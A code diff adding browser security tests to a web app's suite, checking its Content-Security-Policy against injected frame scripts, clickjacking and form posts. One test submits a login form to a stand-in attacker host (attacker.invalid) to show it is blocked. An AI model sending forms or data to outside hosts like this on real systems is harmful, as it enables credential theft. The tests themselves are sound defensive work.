@@ -1,4 +1,6 @@
 import { afterEach, describe, expect, it } from 'vitest';
+import { DIRECTIVES_EVERY_ENGINE_KNOWS } from '../scripts/content-security-policy.mjs';
+import { FRAMED_TEXT } from '../src/platform/page-security';
 import type { AppSession } from './harness';
 import { bottomTab, openApp } from './harness';
 import { shippedText as text } from './shipped-texts';
@@ -97,6 +99,7 @@ describe('the security policy', () => {
     session = await openApp();
     const policy = await session.page
       .locator('meta[http-equiv="Content-Security-Policy"]')
+      .first()
       .getAttribute('content');
     const directives = new Map(
       (policy ?? '').split(';').map((part) => {
@@ -108,6 +111,88 @@ describe('the security policy', () => {
     expect(directives.get('object-src')).toEqual(["'none'"]);
     expect(directives.get('default-src')).toEqual(["'self'"]);
     expect(directives.get('connect-src')).toEqual(["'self'"]);
+    expect(directives.get('form-action')).toEqual(["'none'"]);
+    expect(
+      [...directives.keys()].filter((name) => !DIRECTIVES_EVERY_ENGINE_KNOWS.includes(name)),
+    ).toEqual([]);
+  });
+
+  it('keeps scripts to the app’s own files: a frame written in place runs none from the store', async () => {
+    session = await openApp({
+      content: {
+        'probe.js': {
+          contentType: 'text/javascript',
+          body: 'parent.__storeScriptRan = true;',
+        },
+      },
+    });
+    await session.waitForRoute('/intro');
+    const { page } = session;
+    expect(
+      await page
+        .locator('meta[http-equiv="Content-Security-Policy"]')
+        .last()
+        .getAttribute('content'),
+    ).toBe(`script-src ${new URL('app/', page.url()).href} ${new URL('sw.js', page.url()).href}`);
+    await page.evaluate(() => {
+      const frame = document.createElement('iframe');
+      frame.srcdoc = '<p>written in place</p><script src="content/probe.js"></script>';
+      document.body.append(frame);
+    });
+    await expect.poll(() => session?.cspViolations.join('\n') ?? '').toContain('content/probe.js');
+    await page.frameLocator('iframe[srcdoc]').getByText('written in place').waitFor();
+    expect(
+      await page.evaluate(
+        () => (window as unknown as { __storeScriptRan?: boolean }).__storeScriptRan === true,
+      ),
+    ).toBe(false);
+    expect(session.contentRequests).not.toContain('probe.js');
+    // Seen and checked here; the harness would otherwise fail the test for it.
+    session.cspViolations.length = 0;
+  });
+
+  it('lets no form post anywhere', async () => {
+    session = await openApp();
+    await session.waitForRoute('/intro');
+    const posted: string[] = [];
+    await session.page.route('https://attacker.invalid/**', (route) => {
+      posted.push(route.request().url());
+      return route.abort('blockedbyclient');
+    });
+    await session.page.evaluate(() => {
+      const form = document.createElement('form');
+      form.action = 'https://attacker.invalid/login';
+      form.method = 'post';
+      document.body.append(form);
+      form.submit();
+    });
+    await expect.poll(() => session?.cspViolations.join('\n') ?? '').toContain('form-action');
+    expect(posted).toEqual([]);
+    await session.waitForRoute('/intro');
+    session.cspViolations.length = 0;
+  });
+
+  it('refuses to run inside another page’s frame', async () => {
+    // The offline app's worker would answer the framing page's address with the app itself.
+    session = await openApp({ serviceWorkers: 'block' });
+    await session.waitForRoute('/intro');
+    const { page } = session;
+    const appUrl = page.url().replace(/#.*$/, '');
+    // A page beside the app (Chromium keeps pages it did not load from this machine
+    // from framing a local address at all); the app refuses any page's frame.
+    const framer = `${appUrl}framer.html`;
+    await page.route(framer, (route) =>
+      route.fulfill({
+        contentType: 'text/html',
+        body: `<!doctype html><h1>Framer</h1><iframe src="${appUrl}" width="390" height="600"></iframe>`,
+      }),
+    );
+    await page.goto(framer);
+    const framed = page.frameLocator('iframe');
+    await framed.getByText(FRAMED_TEXT).waitFor();
+    expect(await framed.locator('ion-app, #boot-splash').count()).toBe(0);
+    expect(await framed.getByRole('button').count()).toBe(0);
+    expect(session.pageErrors).toEqual([]);
   });
 
   it('is in force, and the harness hears of what it blocks', async () => {
